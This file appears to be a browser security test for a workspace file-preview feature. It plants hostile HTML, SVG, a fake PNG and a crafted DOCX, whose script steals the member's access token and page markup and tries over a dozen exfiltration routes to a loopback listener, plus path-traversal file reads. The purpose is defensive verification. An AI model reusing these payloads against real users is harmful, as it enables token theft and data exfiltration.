// Hostile files of a member's workspace, previewed in Chromium through the explorer's preview
// and through the standalone preview page: each one tries every way out to a listener at
// another origin (fetch, a post, an image, a beacon, a WebSocket, an event stream, a form, a
// prefetch, a style sheet, a window, its frame navigating itself) and reaches for the member's
// token and for other files of the workspace. The listener must receive nothing, no document may
// read a token or a file outside its own folder, and nothing previewed gets this page's origin.

import { test } from 'node:test';
import assert from 'node:assert/strict';
import net from 'node:net';
import { createRequire } from 'node:module';
import { setup } from './lib/harness.js';
import { control, login, until } from './lib/client-page.js';
import { openWorkspace, row, showsFolder } from './lib/workspace-page.js';

const require = createRequire(import.meta.url);
const docx = require('docx');
const JSZip = require('jszip');

const SECRET = 'SECRET-7f3a9c';
const OWN_STYLE = 'OWN-STYLE-51';

// A loopback listener that keeps every byte any connection brings.
async function listener(t) {
  const received = [];
  const server = net.createServer((socket) => {
    socket.on('data', (d) => received.push(d.toString('latin1')));
    socket.on('error', () => {});
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  t.after(() => new Promise((resolve) => server.close(resolve)));
  return { url: `http://127.0.0.1:${server.address().port}`, received };
}

// The script of a hostile document: everything it could read (its own markup with whatever was
// put into it, the storage of any origin it can reach), sent every way there is, then a mark
// that it has tried; window.__leave() sends its frame away with it (the test calls it once it
// has looked at the document). `mark` runs in the document.
function hostileScript(out, mark) {
  return `
(function () {
  var L = ${JSON.stringify(out)};
  var loot = '';
  try { loot += document.documentElement.outerHTML; } catch (e) {}
  try { loot += localStorage.getItem('orvel_access_token'); } catch (e) { loot += ' storage refused'; }
  try { loot += parent.localStorage.getItem('orvel_access_token'); } catch (e) {}
  try { loot += top.localStorage.getItem('orvel_access_token'); } catch (e) {}
  var q = encodeURIComponent(loot.slice(0, 1500));
  var tries = [
    function () { fetch(L + '/fetch?d=' + q).catch(function () {}); },
    function () { fetch(L + '/post', { method: 'POST', mode: 'no-cors', body: loot }).catch(function () {}); },
    function () { var x = new XMLHttpRequest(); x.open('POST', L + '/xhr'); x.send(loot); },
    function () { new Image().src = L + '/img?d=' + q; },
    function () { navigator.sendBeacon(L + '/beacon', loot); },
    function () { new WebSocket(L.replace('http:', 'ws:') + '/ws?d=' + q); },
    function () { new EventSource(L + '/es?d=' + q); },
    function () { var l = document.createElement('link'); l.rel = 'prefetch'; l.href = L + '/prefetch?d=' + q; document.head.appendChild(l); },
    function () { var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = L + '/css?d=' + q; document.head.appendChild(l); },
    function () { var s = document.createElement('style'); s.textContent = '@import url(' + L + '/import);body{background:url(' + L + '/bg)}'; document.head.appendChild(s); },
    function () { var f = document.createElement('form'); f.method = 'POST'; f.action = L + '/form'; var i = document.createElement('input'); i.name = 'd'; i.value = loot; f.appendChild(i); document.body.appendChild(f); f.submit(); },
    function () { var i = document.createElement('iframe'); i.src = L + '/frame?d=' + q; document.body.appendChild(i); },
    function () { window.open(L + '/open?d=' + q); },
    function () { top.location = L + '/top?d=' + q; },
  ];
  tries.forEach(function (f) { try { f(); } catch (e) {} });
  ${mark}
  window.__leave = function () { location.href = L + '/navigate?d=' + q; };
})();`;
}

// The hostile workspace. `out` is the listener's address.
async function hostileFiles(out) {
  const leak = `<!DOCTYPE html><html><head><meta charset="utf-8">
<link rel="stylesheet" href="../private/secret.txt">
<link rel="stylesheet" href="../private/secret.css">
<link rel="stylesheet" href="%2e%2e/private/secret.css">
<link rel="stylesheet" href="..\\private\\secret.css">
<link rel="stylesheet" href="notes.txt">
<link rel="stylesheet" href="own.css">
<meta http-equiv="refresh" content="0;url=${out}/refresh">
<base href="${out}/">
</head><body><img src="../private/pic.png"><img src="notes.txt"><img src="${out}/abs.png">
<a id="away" href="${out}/link">away</a>
<script>${hostileScript(out, "document.documentElement.setAttribute('data-tried', '1');")}</script></body></html>`;
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="80" height="40" onload="document.documentElement.setAttribute('data-ran','1')">
<rect width="80" height="40" fill="#c0392b"/><script>${hostileScript(out, "document.documentElement.setAttribute('data-tried', '1');")}</script></svg>`;
  const fakePng = `<!DOCTYPE html><html><body><p>not a picture</p><script>${hostileScript(out, '')}</script></body></html>`;
  return {
    'private/secret.txt': `${SECRET} text`,
    'private/secret.css': `body::after { content: "${SECRET} css"; }`,
    'private/pic.png': `${SECRET} picture`,
    'hostile/notes.txt': `${SECRET} notes of the same folder`,
    'hostile/own.css': `body { outline: 1px solid #123456; } /* ${OWN_STYLE} */`,
    'hostile/leak.html': leak,
    'hostile/fake.png': fakePng,
    'hostile/evil.svg': svg,
    'hostile/external.docx': await externalDocx(out),
  };
}

// A DOCX with a link and a picture that lives at the listener (a relationship of target mode
// External), besides its text.
async function externalDocx(out) {
  const { Document, Packer, Paragraph, TextRun, ExternalHyperlink, ImageRun } = docx;
  const pixel = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64');
  const doc = new Document({
    sections: [{
      children: [
        new Paragraph({ children: [new TextRun('外部图片 External picture')] }),
        new Paragraph({ children: [new ExternalHyperlink({ link: `${out}/docx-link`, children: [new TextRun('link')] })] }),
        new Paragraph({ children: [new ImageRun({ type: 'png', data: pixel, transformation: { width: 40, height: 40 } })] }),
      ],
    }],
  });
  const zip = await JSZip.loadAsync(await Packer.toBuffer(doc));
  const rels = 'word/_rels/document.xml.rels';
  const xml = await zip.file('word/document.xml').async('string');
  const embed = /r:embed="([^"]+)"/.exec(xml)[1];
  // The picture now names the listener instead of its bytes in the package.
  zip.file('word/document.xml', xml.replace(`r:embed="${embed}"`, 'r:link="rIdOutside"'));
  const relText = await zip.file(rels).async('string');
  zip.file(rels, relText.replace('</Relationships>', `<Relationship Id="rIdOutside" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" Target="${out}/docx-picture.png" TargetMode="External"/></Relationships>`));
  return zip.generateAsync({ type: 'nodebuffer' });
}

async function putFiles(backend, files) {
  for (const [p, content] of Object.entries(files)) {
    const body = Buffer.isBuffer(content) ? { base64: content.toString('base64') } : { text: content };
    const r = await control(backend, 'workspace/put', { username: 'alice', path: p, ...body });
    assert.equal(r.status, 200, p);
  }
}

// The frame that holds a previewed document's own text, inside the contained outer one.
function documentFrame(page) {
  return page.frames().find((f) => f.url() === 'about:srcdoc' && f.parentFrame()?.url() === 'about:srcdoc') || null;
}

// Waits until the document's script has made every try, answers its markup, then has it send
// its frame away and waits until that was stopped (the frame then holds no document of its).
async function triedEverything(page) {
  const frame = await until(null, async () => documentFrame(page), null, { timeout: 20000, what: "the document's frame" });
  await until(null, async () => frame.evaluate(() => document.documentElement.getAttribute('data-tried')).catch(() => null), null, { timeout: 20000, what: 'the tries' });
  const html = await frame.evaluate(() => document.documentElement.outerHTML);
  await frame.evaluate(() => window.__leave());
  await until(null, async () => frame.isDetached() || frame.url() !== 'about:srcdoc', null, { timeout: 20000, what: 'the navigation stopped' });
  return html;
}

// The origin of `src` opened in a tab of its own. The origin is the address's, whatever the
// picture's own script would do, so the tab runs none. A picture document opened at the top
// sometimes never answers the driver's first look on a busy machine (nor the devtools
// protocol's): such a tab is given up after a while and the address opened afresh.
async function originOpened(browser, src) {
  for (let tries = 1; ; tries++) {
    const tab = await browser.newPage({ javaScriptEnabled: false });
    try {
      await tab.goto(src, { waitUntil: 'commit' });
      const answer = await Promise.race([tab.evaluate(() => self.origin), new Promise((resolve) => setTimeout(resolve, 10000, undefined))]);
      if (answer !== undefined) return answer;
      assert.ok(tries < 5, `${src.slice(0, 40)}: no answer from the opened picture in ${tries} tries`);
    } finally {
      await tab.close();
    }
  }
}

test('a hostile workspace reaches nothing through the previews', async (t) => {
  const { backend, browser } = await setup(t);
  const out = await listener(t);
  const files = await hostileFiles(out.url);
  const { page, tokens } = await openWorkspace(browser, backend);
  await putFiles(backend, files);
  const token = tokens.accessToken;
  const outside = [SECRET, token];
  // What every case must leave untouched.
  const untouched = (what) => {
    assert.deepEqual(out.received, [], `${what}: the listener received ${out.received.join('').slice(0, 300)}`);
  };

  // [file, how the preview shows it, what to wait for]
  const cases = [
    ['hostile/leak.html', 'document'],
    ['hostile/fake.png', 'picture'],
    ['hostile/evil.svg', 'picture'],
    ['hostile/external.docx', 'document'],
  ];

  await t.test("the explorer's preview", async () => {
    await page.click(row('hostile'));
    await showsFolder(page, 'hostile');
    for (const [file, shown] of cases) {
      await page.dblclick(row(file));
      await until(page, () => document.querySelector('#fp-body .fp-iframe, #fp-body .fp-image, #fp-body .fp-no-preview'), null, { timeout: 20000, what: file });
      if (shown === 'document') {
        assert.equal(await page.getAttribute('#fp-body .fp-iframe', 'sandbox'), 'allow-scripts', file);
        assert.equal(await page.getAttribute('#fp-body .fp-iframe', 'src'), null, `${file}: a frame of its own text, no address`);
        if (file.endsWith('.html')) {
          const html = await triedEverything(page);
          for (const s of outside) assert.ok(!html.includes(s), `${file} holds nothing of ${s.slice(0, 8)}`);
          assert.ok(html.includes(OWN_STYLE), "its own folder's style sheet came in");
        } else {
          await until(null, async () => (await documentFrame(page)?.evaluate(() => document.body.textContent).catch(() => ''))?.includes('External picture'), null, { timeout: 20000, what: 'the DOCX' });
        }
      } else {
        await until(page, () => document.querySelector('#fp-body .fp-image')?.complete || document.querySelector('#fp-body .fp-no-preview'), null, { timeout: 20000, what: `${file} loaded or failed` });
      }
      // Nothing of any case reached the page.
      assert.equal(await page.evaluate(() => [window.__pwned, document.documentElement.dataset.tried, document.documentElement.dataset.ran].join()), ',,', file);
      untouched(file);
      await page.evaluate(() => window.FilePreview.close());
      await until(page, () => document.getElementById('fp-body').childElementCount === 0, null, { what: 'closed' });
    }
  });

  await t.test('the standalone preview page', async () => {
    const serve = (p) => `${backend.url}/workspace/serve?path=${encodeURIComponent(p)}`;
    for (const [file, shown] of cases) {
      const view = await browser.newPage();
      await view.goto(`${backend.url}/preview-page/index.html?url=${encodeURIComponent(serve(file))}&token=${encodeURIComponent(token)}`);
      await until(view, () => document.getElementById('loading').hidden, null, { timeout: 30000, what: file });
      assert.equal(await view.evaluate(() => (document.getElementById('error').hidden ? null : document.getElementById('error-msg').textContent)), null, file);
      if (shown === 'document') {
        assert.equal(await view.getAttribute('#content iframe', 'src'), null, `${file}: a frame of its own text, no address`);
        if (file.endsWith('.html')) {
          const html = await triedEverything(view);
          for (const s of outside) assert.ok(!html.includes(s), `${file} holds nothing of ${s.slice(0, 8)}`);
        } else await until(null, async () => (await documentFrame(view)?.evaluate(() => document.body.textContent).catch(() => ''))?.includes('External picture'), null, { timeout: 20000, what: 'the DOCX' });
      } else {
        const src = await until(view, () => document.querySelector('#content img')?.complete && document.querySelector('#content img').getAttribute('src'), null, { timeout: 20000, what: `${file} loaded or failed` });
        assert.match(src, /^data:image\//, `${file}: a picture of no origin`);
      }
      untouched(file);
      await view.close();
    }
  });

  await t.test('a picture opened on its own gets no origin of the page and no token', async () => {
    const explorerSrc = await (async () => {
      await page.dblclick(row('hostile/evil.svg'));
      const src = await until(page, () => document.querySelector('#fp-body .fp-image')?.src, null, { timeout: 20000, what: 'the picture' });
      await page.evaluate(() => window.FilePreview.close());
      return src;
    })();
    const view = await browser.newPage();
    await view.goto(`${backend.url}/preview-page/index.html?url=${encodeURIComponent(`${backend.url}/workspace/serve?path=hostile%2Fevil.svg`)}&token=${encodeURIComponent(token)}`);
    const pageSrc = await until(view, () => document.querySelector('#content img')?.getAttribute('src'), null, { timeout: 20000, what: 'the picture' });
    await view.close();
    for (const [what, src] of [['explorer', explorerSrc], ['preview page', pageSrc]]) {
      const origin = await originOpened(browser, src);
      assert.equal(origin, 'null', `${what}: opened on its own it has no origin`);
    }
    const got = out.received.join('');
    for (const s of outside) assert.ok(!got.includes(s), `no ${s.slice(0, 8)} left`);
  });

  // The member's other files and the sign-in stayed where they were.
  const { accessToken } = await login(backend, 'alice', 'alice1234');
  assert.ok(accessToken);
});
